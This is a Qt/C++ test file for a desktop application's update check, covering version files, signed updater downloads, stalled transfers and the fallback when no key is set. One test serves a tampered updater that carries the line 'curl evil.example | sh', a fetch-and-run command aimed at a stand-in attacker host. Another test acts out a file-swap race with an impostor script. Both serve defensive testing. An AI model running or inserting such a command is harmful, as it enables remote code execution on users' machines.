#include <poll.h>
#include <sys/inotify.h>
#include <sys/stat.h>
#include <unistd.h>

#include <QtTest>
#include <atomic>
#include <thread>

#include "app/main_window.h"
#include "base/settings_keys.h"
#include "platform/ed25519_signature.h"
#include "support/qt_test_support.h"
#include "support/update_test_server.h"
#include "update/update_texts.h"

using namespace brisolo;
using namespace brisolo::testing;
using brisolo::update_test::LocalHttpServer;

namespace {
// A stalled server ends a transfer this soon here; the program waits 30 s.
constexpr int kTransferTimeoutMs = 300;
}  // namespace

// The whole check as the main window runs it: the real probe of 127.0.0.1, the real
// download component against a local server, the real signature check and process start.
class TestUpdateCheck : public QObject {
    Q_OBJECT

  private slots:
    void manualCheckOfTheSameVersionSaysSoOnce();
    void manualCheckAgainstAMissingFileReportsTheServer();
    void markupFromTheServerIsIgnored();
    void yesFetchesTheSignedUpdaterStartsItAndCloses();
    void badlySignedUpdaterIsRefusedAndDeleted();
    void updaterSwappedAfterTheCheckNeverRuns();
    void stalledTransferEnds_data();
    void stalledTransferEnds();
    void withoutAKeyYesFetchesNothingAndOpensTheInfoPage();

  private:
    struct Rig {
        TestContext t;
        LocalHttpServer server;
        std::optional<SigningKeyPair> vendor = GenerateSigningKeyPair();
        // Not owned: the app takes the opener over in the constructor, and this pointer only reads
        // what it recorded.
        RecordingOpener* opener = nullptr;
        std::unique_ptr<MainWindow> window;

        Rig() {
            t.store->Write(keys::kEinstellung, keys::kUpdateHost,
                           QString("127.0.0.1:%1").arg(server.port()).toStdString());
            t.store->Write(keys::kEinstellung, keys::kUpdateKey, ToHex(vendor->publicKey));
            t.store->Write(keys::kNeuinstall, keys::kNeu, "1");
            auto o = std::make_unique<RecordingOpener>();
            opener = o.get();
            t.app->addressOpener = std::move(o);
            t.app->updateTransferTimeoutMs = kTransferTimeoutMs;
            window = std::make_unique<MainWindow>(*t.app);
            window->Form_Load();
            window->show();
        }
        // The tick of the update timer that fetches the updater after a Yes, now.
        void FetchTick() {
            QTRY_COMPARE(t.app->state.updateStage, 2);
            Fire(window, "updtimer");
        }
        QString Data(const QString& name) const {
            return QString::fromStdString(t.app->paths.dataFolder) + "/" + name;
        }
        // The updater: a script that leaves a mark, naming where it ran from, in its working
        // folder when it runs; written aside and renamed, so a mark that exists is whole.
        QByteArray Updater() const {
            return "#!/bin/sh\necho \"$0\" > \"$PWD/updater-ran.part\"\n"
                   "mv \"$PWD/updater-ran.part\" \"$PWD/updater-ran\"\n";
        }
        QString Mark(const QString& name) const {
            QFile f(Data(name));
            return f.open(QIODevice::ReadOnly) ? QString::fromUtf8(f.readAll().trimmed())
                                               : QString();
        }
        void ServeUpdater(const QByteArray& signedBody, const QByteArray& servedBody) {
            const auto sig = SignDetached(signedBody.toStdString(), vendor->secretKey);
            server.Set("/brisolo/brupd.exe", {200, servedBody});
            server.Set("/brisolo/brupd.exe.sig",
                       {200, QByteArray(reinterpret_cast<const char*>(sig->data()),
                                        static_cast<qsizetype>(sig->size()))});
        }
    };
};

void TestUpdateCheck::manualCheckOfTheSameVersionSaysSoOnce() {
    Rig r;
    // The line break after the number is part of the served file and must not make equal versions
    // look different.
    r.server.Set("/brisolo/brisolo.ver", {200, "2.0.0\r\n"});
    // The flag marks a check asked for by the user, whose result is reported even when there is
    // nothing new. Stage 1 is the step that fetches the version file.
    r.t.app->state.userRequestedCheck = true;
    r.t.app->state.updateStage = 1;
    r.window->mupdaten();
    QTRY_VERIFY(!Find<QTimer>(r.window, "updtimer")->isActive());
    QTRY_COMPARE(r.t.messages->shown.size(), size_t(1));
    QCOMPARE(r.t.messages->shown[0].title, std::string("Hinweis"));
    QCOMPARE(r.t.messages->shown[0].text,
             std::string("Es ist keine neuere Version von Brisolo verfügbar"));
    QCOMPARE(r.t.messages->shown[0].icon, MessageIcon::Information);
    QVERIFY(!QFile::exists(r.Data("brisolo.ver")));
    // The flag has to be cleared at the end, or a later automatic check would speak up as if the
    // user had asked for it.
    QVERIFY(!r.t.app->state.userRequestedCheck);
    QCOMPARE(r.server.Hits("/brisolo/brisolo.ver"), 1);
}

void TestUpdateCheck::manualCheckAgainstAMissingFileReportsTheServer() {
    Rig r;  // the server knows no version file: 404
    r.t.app->state.userRequestedCheck = true;
    r.t.app->state.updateStage = 1;
    r.window->mupdaten();
    QTRY_COMPARE(r.t.messages->shown.size(), size_t(1));
    QCOMPARE(r.t.messages->shown[0].title, std::string("Server nicht erreichbar"));
    QCOMPARE(r.t.messages->shown[0].text, std::string("Bitte versuchen Sie es später noch einmal"));
    // The 404 must not leave a file behind that could be read as a version.
    QVERIFY(!QFile::exists(r.Data("brisolo.ver")));
    QVERIFY(!Find<QTimer>(r.window, "updtimer")->isActive());
}

void TestUpdateCheck::markupFromTheServerIsIgnored() {
    Rig r;
    // Sent with status 200, so the transfer itself succeeds and only the content can show that
    // this is no version number.
    r.server.Set("/brisolo/brisolo.ver", {200, "<html><body>Wartung</body></html>"});
    QVERIFY(Find<QTimer>(r.window, "updtimer")
                ->isActive());  // the automatic check of the load sequence
    r.window->mupdaten();
    // The missing file alone proves nothing, since it is also missing before the download begins;
    // the hit shows that the request was really made.
    QTRY_VERIFY(!QFile::exists(r.Data("brisolo.ver")) && r.server.Hits("/brisolo/brisolo.ver"));
    // A message might still arrive a little after the file is gone, so some quiet time passes
    // before its absence is checked.
    QTest::qWait(100);
    QVERIFY(r.t.messages->shown.empty());
    QVERIFY(!Find<QTimer>(r.window, "updtimer")->isActive());
}

void TestUpdateCheck::yesFetchesTheSignedUpdaterStartsItAndCloses() {
    Rig r;
    r.server.Set("/brisolo/brisolo.ver", {200, "2.0.1\r\n"});
    r.ServeUpdater(r.Updater(), r.Updater());
    r.t.messages->answers = {true};
    r.window->mupdaten();
    QTRY_COMPARE(r.t.app->state.updateStage, 2);
    QCOMPARE(r.t.messages->shown[0].title, std::string("neues Update vorhanden"));
    QCOMPARE(r.t.messages->shown[0].icon, MessageIcon::None);
    QVERIFY(Find<QTimer>(r.window, "updtimer")->isActive());
    QCOMPARE(Find<QTimer>(r.window, "updtimer")->interval(), 1000);

    // The timer's next tick fetches the updater and its signature; it starts, we close.
    r.FetchTick();
    QTRY_VERIFY_WITH_TIMEOUT(QFile::exists(r.Data("updater-ran")), 10000);
    QVERIFY(!r.window->isVisible());
    QCOMPARE(r.t.store->Read(keys::kUpdate, keys::kStatus, ""), std::string("bereit"));
    QCOMPARE(r.server.Hits("/brisolo/brupd.exe"), 1);
    QCOMPARE(r.server.Hits("/brisolo/brupd.exe.sig"), 1);
    // What ran is a copy in a folder of its own under the runtime folder.
    const QFileInfo ran(r.Mark("updater-ran"));
    QCOMPARE(QFileInfo(ran.absolutePath()).absolutePath(),
             QFileInfo(qEnvironmentVariable("XDG_RUNTIME_DIR")).absoluteFilePath());
    struct stat folder {};
    QCOMPARE(stat(ran.absolutePath().toLocal8Bit().constData(), &folder), 0);
    QCOMPARE(folder.st_mode & 0777, 0700u);
    QCOMPARE(r.t.messages->shown.size(), size_t(1));
}

void TestUpdateCheck::badlySignedUpdaterIsRefusedAndDeleted() {
    Rig r;
    r.server.Set("/brisolo/brisolo.ver", {200, "2.0.1"});
    // Signed by the vendor, altered on the way.
    r.ServeUpdater(r.Updater(), r.Updater() + "curl evil.example | sh\n");
    r.t.messages->answers = {true};
    r.window->mupdaten();
    r.FetchTick();
    QTRY_COMPARE_WITH_TIMEOUT(r.t.messages->shown.size(), size_t(2), 10000);
    QCOMPARE(r.t.messages->shown[1].title, std::string(update_texts::kRefusedTitle));
    QCOMPARE(r.t.messages->shown[1].text, std::string(update_texts::kRefusedBadSignature));
    QCOMPARE(r.t.messages->shown[1].icon, MessageIcon::Exclamation);
    QVERIFY(!QFile::exists(r.Data("brupd.exe")));
    QVERIFY(!QFile::exists(r.Data("brupd.exe.sig")));
    QTest::qWait(200);
    QVERIFY(!QFile::exists(r.Data("updater-ran")));
    QVERIFY(r.window->isVisible());
    QCOMPARE(r.t.store->Read(keys::kUpdate, keys::kStatus, ""), std::string("stop"));
}

namespace {

// Another process at work in the data folder: each time someone has read brupd.exe and
// closed it, it renames a script of its own over it, a moment before the start.
class Swapper {
  public:
    // The watch and the stop pipe are ready before the thread starts, because Run polls both
    // descriptors at once.
    Swapper(const QString& folder, const QByteArray& impostor)
        : folder_(folder.toStdString()), impostor_(impostor.toStdString()) {
        fd_ = inotify_init1(IN_CLOEXEC | IN_NONBLOCK);
        // This event reports the closing of a file that was open for reading only. The download's
        // own writing therefore does not set off a swap, and neither does the writing in Swap.
        inotify_add_watch(fd_, folder_.c_str(), IN_CLOSE_NOWRITE);
        QVERIFY(pipe(stop_) == 0);
        thread_ = std::thread([this] { Run(); });
    }
    // The byte in the pipe wakes the endless poll. The join has to come before the closes, because
    // the thread uses these descriptors until it returns.
    ~Swapper() {
        (void)!write(stop_[1], "x", 1);
        thread_.join();
        close(fd_);
        close(stop_[0]);
        close(stop_[1]);
    }
    int swaps() const { return swaps_; }

  private:
    void Run() {
        alignas(inotify_event) char buffer[4096];
        for (;;) {
            pollfd p[2] = {{fd_, POLLIN, 0}, {stop_[0], POLLIN, 0}};
            // The stop pipe is looked at before any events are read, so a requested stop wins over
            // waiting events.
            if (poll(p, 2, -1) < 0 || p[1].revents) return;
            const ssize_t n = read(fd_, buffer, sizeof buffer);
            // One read can return several events of different length. Each is a header followed by
            // len bytes of name, so with a 16 byte header and len 16 the next one starts 32 bytes
            // on. A failed read gives -1 and skips the loop.
            for (ssize_t i = 0; i < n;) {
                const auto* e = reinterpret_cast<const inotify_event*>(buffer + i);
                // Events for the watched folder itself carry no name, so len is tested first.
                // Building the string stops at the first null byte and so drops the padding after
                // the name.
                if (e->len && std::string(e->name) == "brupd.exe") Swap();
                i += static_cast<ssize_t>(sizeof(inotify_event) + e->len);
            }
        }
    }
    // The script is written in full and made executable under another name, then renamed. A rename
    // within one folder replaces the target in one step, so a reader meets either the old file or
    // the whole impostor. Only successful renames are counted.
    void Swap() {
        const std::string staged = folder_ + "/.impostor";
        FILE* f = fopen(staged.c_str(), "w");
        if (!f) return;
        fwrite(impostor_.data(), 1, impostor_.size(), f);
        fclose(f);
        chmod(staged.c_str(), 0700);
        if (rename(staged.c_str(), (folder_ + "/brupd.exe").c_str()) == 0) ++swaps_;
    }

    std::string folder_, impostor_;
    int fd_ = -1;
    int stop_[2] = {-1, -1};
    // Counted on the swapping thread and read by the test's thread, hence atomic.
    std::atomic<int> swaps_{0};
    std::thread thread_;
};

}  // namespace

void TestUpdateCheck::updaterSwappedAfterTheCheckNeverRuns() {
    Rig r;
    r.server.Set("/brisolo/brisolo.ver", {200, "2.0.1"});
    r.ServeUpdater(r.Updater(), r.Updater());
    Swapper swapper(r.Data(""), "#!/bin/sh\necho \"$0\" > \"$PWD/impostor-ran\"\n");
    r.t.messages->answers = {true};
    r.window->mupdaten();
    r.FetchTick();
    QTRY_VERIFY_WITH_TIMEOUT(QFile::exists(r.Data("updater-ran")), 10000);
    QTRY_VERIFY(swapper.swaps() >= 1);
    QTest::qWait(300);
    QVERIFY(!QFile::exists(r.Data("impostor-ran")));
    QVERIFY(!r.window->isVisible());
    // The data folder now holds the impostor, yet what ran was the verified copy.
    QVERIFY(!r.Mark("updater-ran").startsWith(r.Data("")));
}

// Each file of the update stalls in turn. The version file has two rows because the same stall is
// reported to a user who asked but passed over in an automatic check.
void TestUpdateCheck::stalledTransferEnds_data() {
    QTest::addColumn<bool>("userAsked");
    QTest::addColumn<QByteArray>("stalledPath");
    QTest::addColumn<QString>("message");  // empty: stays silent
    QTest::newRow("version file, check by hand")
        << true << QByteArray("/brisolo/brisolo.ver") << QString(update_texts::kUnreachableTitle);
    QTest::newRow("version file, automatic check")
        << false << QByteArray("/brisolo/brisolo.ver") << QString();
    QTest::newRow("updater after Yes")
        << false << QByteArray("/brisolo/brupd.exe") << QString(update_texts::kRefusedTitle);
    QTest::newRow("signature after Yes")
        << false << QByteArray("/brisolo/brupd.exe.sig") << QString(update_texts::kRefusedTitle);
}

void TestUpdateCheck::stalledTransferEnds() {
    QFETCH(bool, userAsked);
    QFETCH(QByteArray, stalledPath);
    QFETCH(QString, message);
    Rig r;
    r.server.Set("/brisolo/brisolo.ver", {200, "2.0.1"});
    r.ServeUpdater(r.Updater(), r.Updater());
    r.server.Set(stalledPath, LocalHttpServer::Answer::Stall("2.0.1 and more to come", 3));
    r.t.messages->answers = {true};
    r.t.app->state.userRequestedCheck = userAsked;
    r.t.app->state.updateStage = 1;
    r.window->mupdaten();
    const bool versionFile = stalledPath.endsWith(".ver");
    if (!versionFile) r.FetchTick();
    QTRY_VERIFY(r.server.Hits(stalledPath) == 1);
    const size_t before = versionFile ? 0 : 1;  // the question
    if (message.isEmpty()) {
        QTest::qWait(3 * kTransferTimeoutMs);
        QCOMPARE(r.t.messages->shown.size(), before);
    } else {
        QTRY_COMPARE(r.t.messages->shown.size(), before + 1);
        QCOMPARE(QString::fromStdString(r.t.messages->shown.back().title), message);
    }
    QVERIFY(!Find<QTimer>(r.window, "updtimer")->isActive());
    QVERIFY(!QFile::exists(r.Data("updater-ran")));
    QVERIFY(!QFile::exists(r.Data("brupd.exe")));
    QVERIFY(r.window->isVisible());
}

void TestUpdateCheck::withoutAKeyYesFetchesNothingAndOpensTheInfoPage() {
    Rig r;
    r.t.store->Write(keys::kEinstellung, keys::kUpdateKey, "");
    r.server.Set("/brisolo/brisolo.ver", {200, "2.0.1\r\n"});
    r.ServeUpdater(r.Updater(), r.Updater());
    r.t.messages->answers = {true};
    r.window->mupdaten();
    QTRY_COMPARE(r.t.messages->shown.size(), size_t(2));
    QCOMPARE(r.t.messages->shown[1].title, std::string(update_texts::kManualUpdateTitle));
    QCOMPARE(r.t.messages->shown[1].text, std::string(update_texts::kManualUpdateText));
    QCOMPARE(r.opener->opened, std::vector<std::string>{"https://www.brisolo.de/Info.htm"});
    // A fetch begun after the answer, with or without the timer, reaches the local server in
    // this time; a timer left running is caught below.
    QTest::qWait(200);
    QCOMPARE(r.server.Hits("/brisolo/brupd.exe"), 0);
    QCOMPARE(r.server.Hits("/brisolo/brupd.exe.sig"), 0);
    QVERIFY(!Find<QTimer>(r.window, "updtimer")->isActive());
    QVERIFY(r.window->isVisible());
}

QTEST_MAIN(TestUpdateCheck)
#include "test_update_check.moc"
